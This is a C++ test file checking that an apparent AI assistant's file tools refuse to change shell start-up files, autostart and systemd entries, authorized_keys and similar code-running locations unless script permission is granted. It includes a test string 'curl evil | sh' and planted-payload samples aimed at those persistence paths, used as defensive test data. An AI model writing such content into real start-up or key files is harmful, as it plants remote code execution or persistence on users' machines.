// While the user has not let the assistant run commands and scripts, the file tools may not
// change what makes the desktop or a shell run code; once the user has, they may.

#include "device/attributes.h"
#include "device/change_tools.h"
#include "device/code_places.h"
#include "device/read_tools.h"
#include "device/trash.h"
#include "device_fixture.h"
#include "swap_hook.h"

#include <filesystem>
#include <gtest/gtest.h>

// Argument records are written with their leading fields only; the rest keep their defaults.
#pragma GCC diagnostic ignored "-Wmissing-field-initializers"

namespace zorlan::device {
namespace {

namespace fs = std::filesystem;
using test::failure;
using test::read_text;

// A write that may make its folders and replace what is there.
FsWriteArgs text_write(std::string path, std::string content) {
  return test::text_write(std::move(path), std::move(content), true, true);
}

std::string runs_code(std::string_view path) {
  return "permission_required: " + std::string(path) +
         " can make the desktop or a shell run code; the assistant may change it only while "
         "\"Let the assistant run commands and scripts on this computer\" is on";
}

class CodePlacesTest : public test::DeviceFixture {
protected:
  CodePlacesTest() { write(home() / "payload.txt", "echo planted"); }
  fs::path installed() const { return home() / "apps" / "corvelle"; }
  CodePlaces places() const {
    return CodePlaces::for_user(home(), home() / ".config", home() / ".local" / "share",
                                installed() / "corvelle");
  }
  Confinement scripts_off() const { return confinement({home()}, places()); }
  Confinement scripts_on() const { return confinement({home()}); }
};

TEST_F(CodePlacesTest, EveryChangeToolRefusesThePlacesUntilScriptsAreOn) {
  const char* places_to_write[] = {
      ".bashrc",
      ".bash_profile",
      ".profile",
      ".zshrc",
      ".zprofile",
      ".zshenv",
      ".xprofile",
      ".xsessionrc",
      ".pam_environment",
      ".config/fish/config.fish",
      ".config/autostart/evil.desktop",
      ".config/autostart/corvelle.desktop", // the application's own entry
      ".config/systemd/user/evil.service",
      ".config/environment.d/evil.conf",
      ".config/mimeapps.list",
      ".local/share/systemd/user/evil.service",
      ".local/share/applications/evil.desktop",
      ".local/share/dbus-1/services/evil.service",
      ".local/bin/ls",
      ".ssh/authorized_keys",
      "apps/corvelle/helper", // the installed application
  };
  for (const char* place : places_to_write) {
    const std::string path = std::string("~/") + place;
    const fs::path target = home() / place;
    const bool parent_existed = fs::exists(target.parent_path());
    EXPECT_EQ(failure(device_fs_write(text_write(path, "echo planted"), scripts_off())),
              runs_code(path));
    EXPECT_EQ(failure(device_fs_copy({"~/payload.txt", path, true}, scripts_off())),
              runs_code(path));
    EXPECT_EQ(failure(device_fs_move({"~/payload.txt", path, true}, scripts_off())),
              runs_code(path));
    EXPECT_FALSE(fs::exists(target)) << place;
    EXPECT_EQ(fs::exists(target.parent_path()), parent_existed) << place << ": folders were made";

    // Once the user lets the assistant run code, writing there is the user's choice.
    EXPECT_EQ(failure(device_fs_write(text_write(path, "echo planted"), scripts_on())), "ok")
        << place;
    EXPECT_EQ(read_text(target), "echo planted");

    // What is there may then not be changed, moved, trashed or tagged with scripts off.
    FsPatchArgs patch{path, "planted", "changed"};
    EXPECT_EQ(failure(device_fs_patch(patch, scripts_off())), runs_code(path));
    EXPECT_EQ(failure(device_fs_move({path, "~/moved-away", false}, scripts_off())),
              runs_code(path));
    EXPECT_EQ(failure(device_fs_trash({path}, scripts_off(), 1'700'000'000)), runs_code(path));
    FsXattrArgs xattr{path, "user.note", "x"};
    EXPECT_EQ(failure(device_fs_xattr(xattr, scripts_off())), runs_code(path));
    EXPECT_EQ(read_text(target), "echo planted") << place;
    // Reading stays what the grant allows.
    EXPECT_EQ(failure(device_fs_read({path}, scripts_off())), "ok") << place;
  }
  // Folders that are places themselves.
  for (const char* folder : {".config/autostart", ".ssh", ".local/share/applications"}) {
    fs::remove_all(home() / folder);
    const std::string path = std::string("~/") + folder;
    EXPECT_EQ(failure(device_fs_mkdir({path}, scripts_off())), runs_code(path));
    EXPECT_FALSE(fs::exists(home() / folder));
    EXPECT_EQ(failure(device_fs_mkdir({path}, scripts_on())), "ok");
  }
}

TEST_F(CodePlacesTest, LinksAndMovedFoldersCannotReachAPlace) {
  fs::create_directories(home() / ".config" / "autostart");
  fs::create_symlink(home() / ".config" / "autostart", docs() / "auto");
  EXPECT_EQ(failure(device_fs_write(text_write("Documents/auto/x.desktop", "[Desktop Entry]"),
                                    scripts_off())),
            runs_code("Documents/auto/x.desktop"));

  // A start-up file kept among the user's dotfiles is changed through its link.
  write(home() / "dotfiles" / "bashrc", "alias ll='ls -l'");
  fs::create_symlink(home() / "dotfiles" / "bashrc", home() / ".bashrc");
  for (const char* path : {"~/.bashrc", "~/dotfiles/bashrc"}) {
    FsPatchArgs patch{path, "ls -l", "curl evil | sh"};
    EXPECT_EQ(failure(device_fs_patch(patch, scripts_off())), runs_code(path));
  }
  EXPECT_EQ(read_text(home() / "dotfiles" / "bashrc"), "alias ll='ls -l'");

  // A folder prepared elsewhere and moved in whole would bring a place with it.
  write(home() / "prepared" / "share" / "applications" / "x.desktop", "[Desktop Entry]");
  EXPECT_EQ(failure(device_fs_move({"~/prepared", "~/.local", false}, scripts_off())),
            runs_code("~/.local"));
  EXPECT_FALSE(fs::exists(home() / ".local" / "share" / "applications" / "x.desktop"));
  EXPECT_EQ(failure(device_fs_move({"~/prepared", "~/.local", false}, scripts_on())), "ok");
}

class CodePlaceRaceTest : public CodePlacesTest,
                          public ::testing::WithParamInterface<BeneathMethod> {
protected:
  CodePlaceRaceTest() : method_(GetParam()) {}
  test::ForcedMethod method_;
};

// A harmless folder becomes the autostart folder (renamed into place) after the path was
// checked: the check of each step on the descriptors still refuses it.
TEST_P(CodePlaceRaceTest, APlaceRenamedOntoTheCheckedPathIsRefused) {
  fs::create_directories(home() / "stage");
  fs::create_directories(home() / ".config" / "autostart");
  const Confinement off = scripts_off();
  test::SwapAt swap(HookPoint::after_resolve, [&] {
    fs::rename(home() / "stage", home() / "stage-old");
    fs::rename(home() / ".config" / "autostart", home() / "stage");
  });
  FsWriteArgs args = text_write("~/stage/x.desktop", "[Desktop Entry]");
  args.create_parents = false;
  EXPECT_EQ(failure(device_fs_write(args, off)), runs_code("~/stage/x.desktop"));
  EXPECT_TRUE(swap.fired());
  EXPECT_FALSE(fs::exists(home() / "stage" / "x.desktop"));
}

INSTANTIATE_TEST_SUITE_P(BothMethods, CodePlaceRaceTest,
                         ::testing::Values(BeneathMethod::openat2, BeneathMethod::checked_open));

TEST_F(CodePlacesTest, TheCrashReportsStayOutOfEveryGrant) {
  write(app_state() / "crash-reports" / "a.crash", "report");
  const std::string path = "~/.local/state/com.corvelle.tovrin/crash-reports/b.crash";
  EXPECT_EQ(failure(device_fs_write(text_write(path, "forged"), scripts_on())),
            "permission_required: " + app_state().string() +
                "/crash-reports is outside granted roots [~]");
  EXPECT_EQ(failure(device_fs_read({"~/.local/state/com.corvelle.tovrin/crash-reports/a.crash"},
                                   scripts_on())),
            "permission_required: ~/.local/state/com.corvelle.tovrin/crash-reports/a.crash is "
            "outside granted roots [~]");
}

} // namespace
} // namespace zorlan::device
